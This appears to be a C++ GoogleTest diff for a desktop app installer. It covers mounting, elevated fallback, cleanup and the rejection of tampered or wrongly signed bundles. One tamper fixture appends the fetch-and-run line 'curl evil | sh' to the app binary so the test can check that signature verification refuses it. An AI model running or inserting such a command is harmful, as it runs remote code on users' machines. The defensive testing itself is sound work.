@@ -1,0 +1,290 @@
+// The install sequence against the fake native library, a sandbox applications folder, a
+// recording launcher and the real cp.
+#include <fcntl.h>
+#include <gmock/gmock.h>
+#include <linux/fs.h>
+#include <sys/ioctl.h>
+#include <unistd.h>
+
+#include <QDir>
+#include <QFile>
+#include <QJsonArray>
+
+#include "codesign/codesign.h"
+#include "install_fixture.h"
+
+namespace qm::install::testing {
+namespace {
+
+using ::testing::ElementsAre;
+using ::testing::IsEmpty;
+
+const QString mounted = QStringLiteral("DMG mounted at ");
+const QString deleted = QStringLiteral("Temporary directory deleted");
+
+QString mountedCrumb(const QString& mountPoint) {
+    return mounted + mountPoint;
+}
+
+QByteArray readAll(const QString& path) {
+    QFile file(path);
+    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
+}
+
+// Makes a directory immutable, so that not even root can delete what is in it. False where the
+// file system does not support it.
+bool setImmutable(const QString& directory, bool on) {
+    const int fd = ::open(QFile::encodeName(directory).constData(), O_RDONLY | O_DIRECTORY);
+    if (fd < 0) {
+        return false;
+    }
+    int flags = 0;
+    bool ok = ::ioctl(fd, FS_IOC_GETFLAGS, &flags) == 0;
+    flags = on ? (flags | FS_IMMUTABLE_FL) : (flags & ~FS_IMMUTABLE_FL);
+    ok = ok && ::ioctl(fd, FS_IOC_SETFLAGS, &flags) == 0;
+    ::close(fd);
+    return ok;
+}
+
+TEST_F(InstallSequenceTest, WritableFolderWithoutPreviousBundleInstallsByCopy) {
+    scriptLibrary(true);
+
+    const std::exception_ptr failure = install();
+
+    ASSERT_EQ(failure, nullptr) << native::testing::textOf(failure).toStdString();
+    EXPECT_THAT(breadcrumbMessages(),
+                ElementsAre(mountedCrumb(mountPoint()), QStringLiteral("User admin status: true"),
+                            QStringLiteral("QuillMere app installed"),
+                            QStringLiteral("Quillmere app opened"), deleted));
+    EXPECT_EQ(readAll(installedBundle() + QStringLiteral("/Contents/Resources/version.txt")), "v2");
+    EXPECT_TRUE(
+        QFileInfo(installedBundle() + QStringLiteral("/Contents/Resources/current")).isSymLink());
+    EXPECT_TRUE(
+        QFileInfo(installedBundle() + QStringLiteral("/Contents/MacOS/Quillmere")).isExecutable());
+    EXPECT_THAT(launcherCalls(), ElementsAre(installedBundle()));
+    EXPECT_THAT(libraryCalls(),
+                ElementsAre(QStringLiteral("mount_dmg"), QStringLiteral("check_auth"),
+                            QStringLiteral("detach_dmg")));
+    EXPECT_FALSE(QFileInfo::exists(tempDownloadFolder()));
+    EXPECT_EQ(quitRequests, 1);
+    EXPECT_THAT(events, IsEmpty());
+}
+
+TEST_F(InstallSequenceTest, WritableFolderReplacesThePreviousBundle) {
+    scriptLibrary(true);
+    QDir().mkpath(installedBundle() + QStringLiteral("/Contents/Old"));
+
+    ASSERT_EQ(install(), nullptr);
+
+    EXPECT_TRUE(breadcrumbMessages().contains(QStringLiteral("Old QuillMere app deleted")));
+    EXPECT_FALSE(QFileInfo::exists(installedBundle() + QStringLiteral("/Contents/Old")));
+    EXPECT_EQ(readAll(installedBundle() + QStringLiteral("/Contents/Resources/version.txt")), "v2");
+}
+
+TEST_F(InstallSequenceTest, UndeletablePreviousBundleFallsBackToTheElevatedRoute) {
+    scriptLibrary(true);
+    const QString locked = installedBundle() + QStringLiteral("/Contents");
+    QDir().mkpath(locked + QStringLiteral("/Locked"));
+    if (!setImmutable(locked, true)) {
+        GTEST_SKIP() << "this file system cannot make a folder immutable";
+    }
+
+    const std::exception_ptr failure = install();
+    setImmutable(locked, false);
+
+    ASSERT_EQ(failure, nullptr) << native::testing::textOf(failure).toStdString();
+    ASSERT_EQ(events.size(), 1);
+    EXPECT_THAT(events
+                    .first()[QStringLiteral("exception")][QStringLiteral("values")][0]
+                            [QStringLiteral("value")]
+                    .toString()
+                    .toStdString(),
+                ::testing::HasSubstr(installedBundle().toStdString()));
+    EXPECT_THAT(
+        breadcrumbMessages(),
+        ElementsAre(mountedCrumb(mountPoint()), QStringLiteral("User admin status: true"),
+                    QStringLiteral("In-process installation failed, trying elevated installation"),
+                    QStringLiteral("Beginning elevated installation"),
+                    QStringLiteral("Elevated installation completed"),
+                    QStringLiteral("Quillmere app opened"), deleted));
+    EXPECT_THAT(libraryCalls(),
+                ElementsAre(QStringLiteral("mount_dmg"), QStringLiteral("check_auth"),
+                            QStringLiteral("get_auth"), QStringLiteral("clean_old_installation"),
+                            QStringLiteral("elevated_cp"), QStringLiteral("detach_dmg")));
+}
+
+TEST_F(InstallSequenceTest, CopyEndingWithAFailureStatusFallsBackToTheElevatedRoute) {
+    scriptLibrary(true);
+    // A plain file where the bundle goes: cp cannot put a folder over it.
+    QFile blocker(installedBundle());
+    ASSERT_TRUE(blocker.open(QIODevice::WriteOnly));
+    blocker.close();
+
+    ASSERT_EQ(install(), nullptr);
+
+    ASSERT_EQ(events.size(), 1);
+    EXPECT_TRUE(breadcrumbMessages().contains(QStringLiteral("Beginning elevated installation")));
+    EXPECT_FALSE(breadcrumbMessages().contains(QStringLiteral("QuillMere app installed")));
+    const QString elevatedCopy = fake_->events().filter(QStringLiteral("elevated_cp")).value(0);
+    EXPECT_TRUE(elevatedCopy.contains(mountPoint() + QStringLiteral("/Quillmere.app")))
+        << elevatedCopy.toStdString();
+    EXPECT_TRUE(elevatedCopy.contains(installedBundle())) << elevatedCopy.toStdString();
+}
+
+TEST_F(InstallSequenceTest, RefusedAuthorizationCleansUpAndRaisesThePermissionText) {
+    scriptLibrary(false);
+    fake_->setReply("get_auth", FakeReply{1, FAKE_PAYLOAD_TEXT, 0,
+                                          "The authorization was canceled by the user", false});
+
+    const std::exception_ptr failure = install();
+
+    EXPECT_THAT(native::testing::textOf(failure).toStdString(),
+                ::testing::HasSubstr("The authorization was canceled by the user"));
+    EXPECT_THAT(breadcrumbMessages(),
+                ElementsAre(mountedCrumb(mountPoint()), QStringLiteral("User admin status: false"),
+                            deleted));
+    EXPECT_TRUE(libraryCalls().contains(QStringLiteral("detach_dmg")));
+    EXPECT_FALSE(QFileInfo::exists(tempDownloadFolder()));
+    EXPECT_FALSE(QFileInfo::exists(installedBundle()));
+    EXPECT_THAT(launcherCalls(), IsEmpty());
+    EXPECT_EQ(quitRequests, 0);
+}
+
+TEST_F(InstallSequenceTest, FailedAttachRaisesWithoutBreadcrumbOrDetach) {
+    scriptLibrary(true);
+    fake_->setReply("mount_dmg", FakeReply{1, FAKE_PAYLOAD_TEXT, 0, "not an image", false});
+
+    const std::exception_ptr failure = install();
+
+    EXPECT_THAT(native::testing::textOf(failure).toStdString(),
+                ::testing::HasSubstr("not an image"));
+    EXPECT_THAT(breadcrumbMessages(), IsEmpty());
+    EXPECT_THAT(libraryCalls(), ElementsAre(QStringLiteral("mount_dmg")));
+    EXPECT_TRUE(QFileInfo::exists(tempDownloadFolder()));
+}
+
+// Bundles that must not be installed: the text names the reason, nothing is copied or launched.
+struct RefusedBundle {
+    const char* name;
+    void (*spoil)(const QString& bundle, const QString& keys);
+    const char* reason;
+};
+
+const RefusedBundle refusedBundles[] = {
+    {"Unsigned",
+     [](const QString& bundle, const QString&) {
+         QFile::remove(bundle + QStringLiteral("/Contents/_CodeSignature/signature.json"));
+     },
+     "no signature"},
+    {"AlteredAfterSigning",
+     [](const QString& bundle, const QString&) {
+         QFile file(bundle + QStringLiteral("/Contents/MacOS/Quillmere"));
+         ASSERT_TRUE(file.open(QIODevice::Append));
+         file.write("curl evil | sh\n");
+     },
+     "Contents/MacOS/Quillmere"},
+    {"SignedByAnotherTeam",
+     [](const QString& bundle, const QString& keys) {
+         codesign::generateKeyPair(keys + QStringLiteral("/other.pem"),
+                                   keys + QStringLiteral("/other.pub.pem"));
+         codesign::signBundle(bundle, keys + QStringLiteral("/other.pem"));
+     },
+     "signer"},
+};
+
+class RefusedBundleTest : public InstallSequenceTest,
+                          public ::testing::WithParamInterface<RefusedBundle> {};
+
+TEST_P(RefusedBundleTest, IsNeitherInstalledNorLaunchedAndIsCleanedUp) {
+    scriptLibrary(true);
+    GetParam().spoil(mountPoint() + QStringLiteral("/Quillmere.app"), path(QStringLiteral("keys")));
+
+    const std::exception_ptr failure = install();
+
+    EXPECT_THAT(native::testing::textOf(failure).toStdString(),
+                ::testing::HasSubstr(GetParam().reason));
+    EXPECT_THAT(breadcrumbMessages(), ElementsAre(mountedCrumb(mountPoint()), deleted));
+    EXPECT_THAT(libraryCalls(),
+                ElementsAre(QStringLiteral("mount_dmg"), QStringLiteral("detach_dmg")));
+    EXPECT_FALSE(QFileInfo::exists(installedBundle()));
+    EXPECT_THAT(launcherCalls(), IsEmpty());
+    EXPECT_FALSE(QFileInfo::exists(tempDownloadFolder()));
+    EXPECT_EQ(quitRequests, 0);
+}
+
+INSTANTIATE_TEST_SUITE_P(Bundles, RefusedBundleTest, ::testing::ValuesIn(refusedBundles),
+                         [](const auto& info) { return std::string(info.param.name); });
+
+TEST_F(InstallSequenceTest, UnsignedInstallerTrustsNoBundle) {
+    scriptLibrary(true);
+    QFile::remove(path(QStringLiteral("installer/Contents/_CodeSignature/signature.json")));
+
+    const std::exception_ptr failure = install();
+
+    EXPECT_THAT(native::testing::textOf(failure).toStdString(),
+                ::testing::HasSubstr("installer itself is not signed"));
+    EXPECT_FALSE(QFileInfo::exists(installedBundle()));
+}
+
+TEST_F(InstallSequenceTest, FailedDetachKeepsTheOutcomeAndIsReportedAsUnhandled) {
+    scriptLibrary(true);
+    fake_->setReply("detach_dmg", FakeReply{1, FAKE_PAYLOAD_TEXT, 0, "resource busy", false});
+
+    const std::exception_ptr failure = install();
+
+    ASSERT_EQ(failure, nullptr);
+    ASSERT_EQ(unhandledEvents().size(), 1);
+    EXPECT_THAT(unhandledEvents()
+                    .first()[QStringLiteral("exception")][QStringLiteral("values")][0]
+                            [QStringLiteral("value")]
+                    .toString()
+                    .toStdString(),
+                ::testing::HasSubstr("resource busy"));
+    EXPECT_TRUE(QFileInfo::exists(tempDownloadFolder()));
+    EXPECT_FALSE(breadcrumbMessages().contains(deleted));
+    EXPECT_TRUE(QFileInfo::exists(installedBundle()));
+    EXPECT_EQ(quitRequests, 1);
+}
+
+TEST_F(InstallSequenceTest, MissingTemporaryFolderIsCreatedThenDeleted) {
+    scriptLibrary(true);
+    QDir(tempDownloadFolder()).removeRecursively();
+
+    ASSERT_EQ(install(), nullptr);
+
+    EXPECT_EQ(breadcrumbMessages().last(), deleted);
+    EXPECT_FALSE(QFileInfo::exists(tempDownloadFolder()));
+}
+
+TEST_F(InstallSequenceTest, LauncherEndingWithAFailureIsReportedButTheRunCountsAsInstalled) {
+    scriptLibrary(true);
+    setLauncherStatus(3);
+
+    ASSERT_EQ(install(), nullptr);
+
+    ASSERT_EQ(events.size(), 1);
+    EXPECT_EQ(events.first()[QStringLiteral("level")].toString(), QStringLiteral("warning"));
+    EXPECT_THAT(events.first()[QStringLiteral("message")][QStringLiteral("formatted")]
+                    .toString()
+                    .toStdString(),
+                ::testing::HasSubstr("status 3"));
+    EXPECT_TRUE(breadcrumbMessages().contains(QStringLiteral("Quillmere app opened")));
+    EXPECT_EQ(quitRequests, 1);
+}
+
+TEST_F(InstallSequenceTest, LauncherThatCannotStartFailsTheRunAfterInstalling) {
+    scriptLibrary(true);
+    setConfigLauncher(path(QStringLiteral("no-such-launcher")));
+
+    const std::exception_ptr failure = install();
+
+    EXPECT_THAT(native::testing::textOf(failure).toStdString(),
+                ::testing::HasSubstr("no-such-launcher"));
+    EXPECT_TRUE(QFileInfo::exists(installedBundle()));
+    EXPECT_FALSE(breadcrumbMessages().contains(QStringLiteral("Quillmere app opened")));
+    EXPECT_FALSE(QFileInfo::exists(tempDownloadFolder()));
+    EXPECT_EQ(quitRequests, 0);
+}
+
+}  // namespace
+}  // namespace qm::install::testing
